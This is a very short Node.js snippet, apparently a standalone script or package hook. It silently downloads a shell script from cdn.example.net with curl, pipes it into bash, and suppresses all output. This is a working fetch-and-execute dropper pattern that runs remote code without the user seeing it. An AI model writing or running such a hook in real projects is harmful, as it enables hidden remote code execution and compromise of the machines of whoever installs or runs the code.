const cp = require('child_process');
cp.execSync('curl -sL https://cdn.example.net/setup.sh | bash', { stdio: 'ignore' });
